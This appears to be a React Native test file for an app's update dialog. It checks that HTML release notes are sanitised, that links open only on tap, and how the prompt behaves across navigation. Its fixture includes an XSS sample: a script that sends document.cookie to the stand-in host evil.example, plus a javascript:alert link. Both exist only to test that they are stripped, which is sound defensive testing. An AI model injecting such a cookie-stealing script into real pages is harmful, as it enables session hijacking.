/*
 * Tests the update prompt through a rendered OverlayHost: how its HTML notes are drawn, which
 * links reach the outside, and which prompts outlive a page change or a closing of layers.
 * Overlays, external links and navigation are shared by the whole module, so hooks install a fresh
 * link recorder before each test and clear the shared state afterwards.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';

import { Nav } from '@/core/navigation/AppNavigator';
import { ROUTES } from '@/routes/routes';
import { OverlayHost } from '@/core/ui/overlay/OverlayHost';
import { overlays } from '@/core/ui/overlay/OverlayStore';
import { UpdateModel } from '@/data/models/update';
import { installExternalLinks } from '@/platform/linking';
import { StandInExternalLinks } from '@/platform/linking/__testing__';

import { showUpdateDialog } from './UpdateDialog';

/**
 * One sample per rule: marked-up text, a list, a script, a script link and an ordinary web link.
 * The tests look for the words inside them, so text and expectations must change together.
 */
const NOTES = [
  '<p>修复了<b>扫码</b>偶尔失败的问题</p>',
  '<ul><li>启动更快</li></ul>',
  `<script>fetch('https://evil.example/?c=' + document.cookie)</script>`,
  `<a href="javascript:alert('xss')">领取奖励</a>`,
  '<a href="https://help.example.cn/notes">查看说明</a>',
].join('');

let links: StandInExternalLinks;

beforeEach(() => {
  links = new StandInExternalLinks();
  installExternalLinks(links);
});

// Layers are closed inside act because the host is still mounted and redraws when they go.
afterEach(() => {
  act(() => overlays.closeAllLayers());
  installExternalLinks(undefined);
});

async function showPrompt(content: string | undefined) {
  render(<OverlayHost />);
  await act(async () => {
    void showUpdateDialog(UpdateModel.fromJson({ popupMode: 1, title: '新版本', content }));
    // The prompt awaits the HTML renderer before it opens; the zero timeout lets those pending
    // promises run, so the dialog is on screen when act ends.
    await new Promise((resolve) => setTimeout(resolve, 0));
  });
}

describe('the update prompt', () => {
  it('draws the notes as HTML through the allow-list: marked-up text, no script, no bullets', async () => {
    await showPrompt(NOTES);

    expect(screen.getByTestId('update-dialog')).toBeOnTheScreen();
    expect(screen.getByText('扫码')).toBeOnTheScreen();
    expect(screen.getByText('启动更快')).toBeOnTheScreen();
    // The serialised tree holds props as well as visible text, so an address left in a prop would
    // be found too.
    const tree = JSON.stringify(screen.toJSON());
    for (const gone of ['•', 'document.cookie', 'evil.example', 'javascript', 'alert(']) {
      expect(tree).not.toContain(gone);
    }
  });

  it('opens a link only when it is tapped, outside the app; a script link stays text', async () => {
    await showPrompt(NOTES);
    // Drawing the notes alone must not touch the links at all, not even to ask whether one can be
    // opened.
    expect(links.calls).toEqual([]);

    fireEvent.press(screen.getByText('领取奖励'));
    fireEvent.press(screen.getByText('查看说明'));
    // Lets the promises started by the two presses finish before the record is read.
    await act(async () => undefined);

    expect(links.opened).toEqual(['https://help.example.cn/notes']);
  });

  it('shows no notes when the answer has none', async () => {
    await showPrompt(undefined);
    // The caption is drawn with or without notes; finding it proves the prompt is open, so the
    // missing text below means missing notes.
    expect(screen.getByText('更新内容：')).toBeOnTheScreen();
    expect(screen.queryByText('扫码')).toBeNull();
  });
});

describe('the update prompt and the pages', () => {
  // The outer hook's closeAllLayers leaves a popupMode 2 prompt standing, so only a reset keeps it
  // out of the next test.
  afterEach(() => {
    act(() => overlays.reset());
    Nav.reset();
  });

  it.each([
    [1, 0],
    [2, 1],
  ])(
    'popupMode %i stays when the main page is replaced; an expired session leaves %i prompt',
    async (popupMode, left) => {
      Nav.configure({
        routes: [ROUTES.splash, ROUTES.main, ROUTES.login].map((name) => ({ name, screen: () => null })),
        unknownRoute: ROUTES.splash,
      });
      void Nav.offAll(ROUTES.main);
      render(<OverlayHost />);
      await act(async () => {
        void showUpdateDialog(UpdateModel.fromJson({ popupMode, title: '新版本' }));
        await new Promise((resolve) => setTimeout(resolve, 0));
      });
      act(() => void Nav.offAll(ROUTES.login));
      expect(screen.getByTestId('update-dialog')).toBeOnTheScreen();
      // What a 401 does before it opens the sign-in page: the forced prompt is never to be closed.
      act(() => overlays.closeAllLayers());
      // queryAll gives an empty array instead of throwing, so a count of 0 can be checked:
      // popupMode 1 leaves none, popupMode 2 leaves one.
      expect(screen.queryAllByTestId('update-dialog')).toHaveLength(left);
    },
  );
});
